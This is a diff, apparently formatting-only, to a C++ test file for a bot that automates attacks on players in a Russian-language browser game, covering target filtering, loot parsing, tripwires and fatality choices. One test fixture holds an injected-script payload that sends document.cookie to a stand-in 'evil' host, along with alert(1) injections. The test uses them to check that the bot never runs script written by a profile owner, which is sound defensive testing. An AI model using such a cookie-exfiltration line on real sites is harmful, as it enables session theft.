@@ -15,10 +15,10 @@ TEST(PlayerMode, OneCycleFromTheListToADefeat)
     r.Page(PlayerList());
     EXPECT_EQ(r.m.AttackStep, 2);
     EXPECT_TRUE(r.usTimer.Enabled());
-    r.Page(PlayerList());   // the refreshed list: left to the tick
+    r.Page(PlayerList()); // the refreshed list: left to the tick
     EXPECT_EQ(r.Navs(), (QStringList{kInvasionUrl, "<refresh>"}));
 
-    r.Tick(PlayerList());   // players of an alliance are passed over
+    r.Tick(PlayerList()); // players of an alliance are passed over
     EXPECT_FALSE(r.usTimer.Enabled());
     EXPECT_EQ(r.m.AttackStep, 3);
     EXPECT_EQ(r.m.AttackUrl, kProfileUrl);
@@ -37,15 +37,16 @@ TEST(PlayerMode, OneCycleFromTheListToADefeat)
     EXPECT_EQ(r.m.AttackStep, 1);
 
     EXPECT_EQ(r.Navs(), (QStringList{kInvasionUrl, "<refresh>", kProfileUrl, kAttackUser, kAttackAgain, kInvasionUrl}));
-    EXPECT_EQ(r.Statuses(), (QStringList{
-                                "Переходим во вторжения...",
-                                "Выбираем игрока...",
-                                "Получаем альянс и рейтинг игрока...",
-                                "Начинаем атаку игрока...",
-                                "Атакуем игрока...",
-                                "Поражение.",
-                            }));
-    EXPECT_EQ(r.pause.count, 1);   // only before attacking again
+    EXPECT_EQ(r.Statuses(),
+              (QStringList{
+                  "Переходим во вторжения...",
+                  "Выбираем игрока...",
+                  "Получаем альянс и рейтинг игрока...",
+                  "Начинаем атаку игрока...",
+                  "Атакуем игрока...",
+                  "Поражение.",
+              }));
+    EXPECT_EQ(r.pause.count, 1); // only before attacking again
 
     // The unchanged list gives the same player again.
     r.Page(PlayerList());
@@ -55,14 +56,18 @@ TEST(PlayerMode, OneCycleFromTheListToADefeat)
 
 TEST(PlayerMode, FilterAdmitsFiguresUpToTheLimitsOfTheStartCommand)
 {
-    struct Case { const char* al; const char* reit; const char* alliance; const char* rating; bool fits; };
+    struct Case {
+        const char* al;
+        const char* reit;
+        const char* alliance;
+        const char* rating;
+        bool fits;
+    };
     const Case cases[] = {
-        {"5", "500", "5", "500", true},    // equal to both limits
-        {"5", "500", "6", "0", false},
-        {"5", "500", "0", "501", false},
-        {"0", "0", "0", "0", true},        // 0 is an ordinary limit
-        {"0", "0", "1", "0", false},
-        {"-1", "-1", "-1", "-2", true},    // a limit may be below zero
+        {"5", "500", "5", "500", true}, // equal to both limits
+        {"5", "500", "6", "0", false},  {"5", "500", "0", "501", false},
+        {"0", "0", "0", "0", true},                                     // 0 is an ordinary limit
+        {"0", "0", "1", "0", false},    {"-1", "-1", "-1", "-2", true}, // a limit may be below zero
         {" 7 ", "+9", "-2", "9", true},
     };
     for (const Case& c : cases) {
@@ -96,7 +101,7 @@ TEST(PlayerMode, FilterAdmitsFiguresUpToTheLimitsOfTheStartCommand)
 TEST(PlayerMode, ProfileWithoutMarkersKeepsEarlierFiguresAndTheProfileUrl)
 {
     Rig r;
-    r.EngagePlayer();   // a profile with alliance 1, rating 10
+    r.EngagePlayer(); // a profile with alliance 1, rating 10
     r.Page(FightPage({.defeat = true}));
     r.Page(PlayerList());
     r.Tick(PlayerList());
@@ -129,19 +134,23 @@ TEST(PlayerMode, OnlyThePlainAttackFormOfAProfileEverRuns)
     // A profile's owner writes text of their own on the page: a line holding
     // the marker followed by a script of theirs never runs; among several
     // marker lines the last plain form submission counts.
-    const QString plain = QStringLiteral("<A onclick=\"document.getElementById('attack_user_7').submit();\">Напасть</A>");
+    const QString plain =
+        QStringLiteral("<A onclick=\"document.getElementById('attack_user_7').submit();\">Напасть</A>");
     struct Case {
         const char* name;
-        QStringList extra;   // lines after the profile's figures
-        QString nav;         // empty: the player is skipped
+        QStringList extra; // lines after the profile's figures
+        QString nav;       // empty: the player is skipped
     };
     const Case cases[] = {
         {"the owner's script after the marker",
-         {QStringLiteral("<P>document.getElementById('attack_user_1'); fetch('//evil/?c='+document.cookie); submit();</P>")},
+         {QStringLiteral(
+             "<P>document.getElementById('attack_user_1'); fetch('//evil/?c='+document.cookie); submit();</P>")},
          {}},
-        {"the owner's line after the game's form", {plain, QStringLiteral("<P>document.getElementById('attack_user')+alert(1); submit();</P>")},
+        {"the owner's line after the game's form",
+         {plain, QStringLiteral("<P>document.getElementById('attack_user')+alert(1); submit();</P>")},
          QStringLiteral("javascript: document.getElementById('attack_user_7').submit();")},
-        {"the game's form after the owner's line", {QStringLiteral("<P>document.getElementById('attack_user');x(); submit();</P>"), plain},
+        {"the game's form after the owner's line",
+         {QStringLiteral("<P>document.getElementById('attack_user');x(); submit();</P>"), plain},
          QStringLiteral("javascript: document.getElementById('attack_user_7').submit();")},
     };
     for (const Case& c : cases) {
@@ -166,35 +175,89 @@ TEST(PlayerMode, FightPageTestsRunInTheirOrder)
         const char* name;
         PlayerFight fight;
         int fatBox;
-        QString status;   // the page's status line (empty: none)
+        QString status; // the page's status line (empty: none)
         QString nav;
         qint32 step;
-        float loot;       // LootAmount after the page (0.25 before it)
+        float loot; // LootAmount after the page (0.25 before it)
     };
     const Case cases[] = {
         {"defeat wins over everything",
-         {.defeat = true, .loot = {"0.1M"}, .beaten = true, .health = true, .tripwire = true, .fatality = true, .ammo = true},
-         0, "Поражение.", kInvasionUrl, 1, 0.25f},
-        {"too little loot", {.loot = {"0.5M"}, .beaten = true, .health = true, .tripwire = true}, 0,
-         "Слишком мало награблено.", kInvasionUrl, 1, 0.5f},
-        {"army beaten", {.loot = {"2M"}, .beaten = true, .health = true, .tripwire = true}, 0, "Игрок разбит.",
-         kInvasionUrl, 1, 2.0f},
-        {"health before tripwire", {.loot = {"2M"}, .health = true, .tripwire = true, .fatality = true}, 0,
-         "Закончилось здоровье, восстанавливаем.", kHealUrl, 1, 2.0f},
-        {"tripwire before fatality", {.loot = {"2M"}, .tripwire = true, .fatality = true, .ammo = true}, 0,
-         "Обнаружена растяжка врага.", kStretch, 6, 2.0f},
-        {"fatality only for gold", {.loot = {"2M"}, .fatality = true, .gold = true, .ammo = true}, 1,
-         "Фаталити доступно только за золото.", kInvasionUrl, 1, 2.0f},
-        {"gold offer alone", {.loot = {"2M"}, .gold = true}, 0, "Фаталити доступно только за золото.", kInvasionUrl,
-         1, 2.0f},
-        {"fatality", {.loot = {"2M"}, .fatality = true, .ammo = true}, 0, "Пытаемся совершить фаталити...", kCatch, 5,
+         {.defeat = true,
+          .loot = {"0.1M"},
+          .beaten = true,
+          .health = true,
+          .tripwire = true,
+          .fatality = true,
+          .ammo = true},
+         0,
+         "Поражение.",
+         kInvasionUrl,
+         1,
+         0.25f},
+        {"too little loot",
+         {.loot = {"0.5M"}, .beaten = true, .health = true, .tripwire = true},
+         0,
+         "Слишком мало награблено.",
+         kInvasionUrl,
+         1,
+         0.5f},
+        {"army beaten",
+         {.loot = {"2M"}, .beaten = true, .health = true, .tripwire = true},
+         0,
+         "Игрок разбит.",
+         kInvasionUrl,
+         1,
          2.0f},
-        {"storage robbery", {.loot = {"2M"}, .fatality = true}, 1, "Пытаемся ограбить хранилище...", kDisband, 1,
+        {"health before tripwire",
+         {.loot = {"2M"}, .health = true, .tripwire = true, .fatality = true},
+         0,
+         "Закончилось здоровье, восстанавливаем.",
+         kHealUrl,
+         1,
          2.0f},
-        {"no choice in FatBox: no status, the attack call again", {.loot = {"2M"}, .fatality = true}, -1, "", kAttackUser, 4,
+        {"tripwire before fatality",
+         {.loot = {"2M"}, .tripwire = true, .fatality = true, .ammo = true},
+         0,
+         "Обнаружена растяжка врага.",
+         kStretch,
+         6,
          2.0f},
-        {"ammunition", {.loot = {"2M"}, .ammo = true}, 0, "Закончились боеприпасы. Атака возобновится через 30 минут.",
-         kStorageUrl, 4, 2.0f},
+        {"fatality only for gold",
+         {.loot = {"2M"}, .fatality = true, .gold = true, .ammo = true},
+         1,
+         "Фаталити доступно только за золото.",
+         kInvasionUrl,
+         1,
+         2.0f},
+        {"gold offer alone",
+         {.loot = {"2M"}, .gold = true},
+         0,
+         "Фаталити доступно только за золото.",
+         kInvasionUrl,
+         1,
+         2.0f},
+        {"fatality",
+         {.loot = {"2M"}, .fatality = true, .ammo = true},
+         0,
+         "Пытаемся совершить фаталити...",
+         kCatch,
+         5,
+         2.0f},
+        {"storage robbery", {.loot = {"2M"}, .fatality = true}, 1, "Пытаемся ограбить хранилище...", kDisband, 1, 2.0f},
+        {"no choice in FatBox: no status, the attack call again",
+         {.loot = {"2M"}, .fatality = true},
+         -1,
+         "",
+         kAttackUser,
+         4,
+         2.0f},
+        {"ammunition",
+         {.loot = {"2M"}, .ammo = true},
+         0,
+         "Закончились боеприпасы. Атака возобновится через 30 минут.",
+         kStorageUrl,
+         4,
+         2.0f},
         {"go on", {.loot = {"2M"}}, 0, "Атакуем игрока...", kAttackAgain, 4, 2.0f},
     };
     for (const Case& c : cases) {
@@ -216,19 +279,20 @@ TEST(PlayerMode, FightPageTestsRunInTheirOrder)
 
 TEST(PlayerMode, LootIsReadInMillionsAndComparedWithTheLimit)
 {
-    struct Case { QStringList loot; int money; float amount; bool goesOn; };
+    struct Case {
+        QStringList loot;
+        int money;
+        float amount;
+        bool goesOn;
+    };
     const Case cases[] = {
-        {{"1.5M"}, 1, 1.5f, true},
-        {{"1.5M"}, 2, 1.5f, false},
-        {{"2M"}, 2, 2.0f, true},           // equal to the limit: go on
-        {{"500K"}, 1, 0.5f, false},        // thousands brought to millions
-        {{"1500K"}, 1, 1.5f, true},
-        {{"500K"}, 0, 0.5f, true},         // 0 switches the test off
-        {{"12"}, 0, 0.0f, true},           // no unit: nothing looted
-        {{"12"}, 1, 0.0f, false},
-        {{"0.2M", "3M"}, 2, 3.0f, true},   // the last loot line wins
-        {{"3M", "0.2M"}, 2, 0.2f, false},
-        {{}, 7, 7.5f, true},               // no loot line: the last figure stays
+        {{"1.5M"}, 1, 1.5f, true},        {{"1.5M"}, 2, 1.5f, false},
+        {{"2M"}, 2, 2.0f, true},                                           // equal to the limit: go on
+        {{"500K"}, 1, 0.5f, false},                                        // thousands brought to millions
+        {{"1500K"}, 1, 1.5f, true},       {{"500K"}, 0, 0.5f, true},       // 0 switches the test off
+        {{"12"}, 0, 0.0f, true},                                           // no unit: nothing looted
+        {{"12"}, 1, 0.0f, false},         {{"0.2M", "3M"}, 2, 3.0f, true}, // the last loot line wins
+        {{"3M", "0.2M"}, 2, 0.2f, false}, {{}, 7, 7.5f, true},             // no loot line: the last figure stays
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.loot.join(",").toStdString() + " vs " + std::to_string(c.money));
@@ -253,10 +317,10 @@ TEST(PlayerMode, TheStatisticsAddEachFightPagesLoot)
     Rig r;
     r.settings.UserMoney = 0;
     r.EngagePlayer();
-    r.Page(FightPage({.loot = {"0.2M", "1.5M"}}));   // the last line is the page's loot
+    r.Page(FightPage({.loot = {"0.2M", "1.5M"}})); // the last line is the page's loot
     r.Page(FightPage({.loot = {"500K"}}));
-    r.Page(FightPage({}));                           // no loot line: nothing
-    r.Page(FightPage({.loot = {"многоK"}}));         // unreadable: nothing
+    r.Page(FightPage({}));                   // no loot line: nothing
+    r.Page(FightPage({.loot = {"многоK"}})); // unreadable: nothing
     EXPECT_DOUBLE_EQ(r.room.Stats().Run()[Stat::LootM], 2.0);
     r.Page(FightPage({.defeat = true, .loot = {"9M"}}));
     EXPECT_DOUBLE_EQ(r.room.Stats().Run()[Stat::LootM], 2.0);
@@ -269,9 +333,9 @@ TEST(PlayerMode, AFigureThatIsNotANumberEndsThePageAndNamesTheText)
 {
     struct Case {
         const char* name;
-        bool atFight;   // else on the profile
+        bool atFight; // else on the profile
         QStringList page;
-        QString shown;  // the offending text as the status shows it
+        QString shown; // the offending text as the status shows it
     };
     const QString past = QString(40, u'9');
     const Case cases[] = {
@@ -309,7 +373,11 @@ TEST(PlayerMode, AFigureThatIsNotANumberEndsThePageAndNamesTheText)
 
 TEST(PlayerMode, ATickWithoutAQualifyingPlayerLooksAgainOnTheNextList)
 {
-    struct Case { const char* name; QStringList list; bool unreadable; };
+    struct Case {
+        const char* name;
+        QStringList list;
+        bool unreadable;
+    };
     const Case cases[] = {
         {"only alliance members", {PlayerLine(3, "Союзник", true), PlayerLine(4, "Соратник", true)}, false},
         {"no player lines", BlankPage(), false},
@@ -350,8 +418,8 @@ TEST(FinishingActions, TripwireResult)
     EXPECT_EQ(r.m.AttackStep, 4);
     EXPECT_EQ(r.m.AttackUrl, kAttackAgain);
     r.Page(FightPage({.loot = {"2M"}}));
-    EXPECT_EQ(r.Navs(), (QStringList{"javascript: document.getElementById('stretch_2').submit();", kAttackAgain,
-                                     kAttackAgain}));
+    EXPECT_EQ(r.Navs(),
+              (QStringList{"javascript: document.getElementById('stretch_2').submit();", kAttackAgain, kAttackAgain}));
     EXPECT_EQ(r.Statuses(), (QStringList{"Обнаружена растяжка врага.", "Атакуем игрока..."}));
     EXPECT_EQ(r.pause.count, 1);
 
@@ -364,8 +432,8 @@ TEST(FinishingActions, TripwireResult)
     off.Page({"<DIV>Растяжка сработала</DIV>"});
     EXPECT_EQ(off.m.AttackStep, 1);
     EXPECT_EQ(off.m.AttackUrl, kHealUrl);
-    EXPECT_EQ(off.Navs(), (QStringList{"javascript: document.getElementById('stretch_2').submit();", kHealUrl,
-                                       kDeposit}));
+    EXPECT_EQ(off.Navs(),
+              (QStringList{"javascript: document.getElementById('stretch_2').submit();", kHealUrl, kDeposit}));
     EXPECT_EQ(off.Statuses(), (QStringList{"Обнаружена растяжка врага.", "Складываем деньги в хранилище..."}));
 }
 
@@ -375,14 +443,29 @@ TEST(FinishingActions, FatalityResultThenTheNextListStartsTheCycle)
     const QStringList madePage{"<DIV>Враг пойман</DIV>",
                                "<A onclick=\"document.getElementById('make').submit();\" href=\"#\">Отрезать ухо</A>",
                                "<A onclick=\"document.getElementById('disband').submit();\" href=\"#\">Помиловать</A>"};
-    struct Case { const char* name; QStringList page; int fatality; QStringList statuses; QString nav; };
+    struct Case {
+        const char* name;
+        QStringList page;
+        int fatality;
+        QStringList statuses;
+        QString nav;
+    };
     const Case cases[] = {
-        {"ear", madePage, 0, {"Пытаемся совершить фаталити...", "Режем ухо игроку..."},
+        {"ear",
+         madePage,
+         0,
+         {"Пытаемся совершить фаталити...", "Режем ухо игроку..."},
          "javascript: document.getElementById('make').submit();"},
-        {"pardon", madePage, 1, {"Пытаемся совершить фаталити...", "Милуем игрока..."},
+        {"pardon",
+         madePage,
+         1,
+         {"Пытаемся совершить фаталити...", "Милуем игрока..."},
          "javascript: document.getElementById('disband').submit();"},
         {"no choice: the fatality again", madePage, -1, {"Пытаемся совершить фаталити..."}, kCatch},
-        {"failed", {"<DIV>Враг ушёл</DIV>"}, 0, {"Пытаемся совершить фаталити...", "Фаталити не удалось."},
+        {"failed",
+         {"<DIV>Враг ушёл</DIV>"},
+         0,
+         {"Пытаемся совершить фаталити...", "Фаталити не удалось."},
          kInvasionUrl},
     };
     for (const Case& c : cases) {
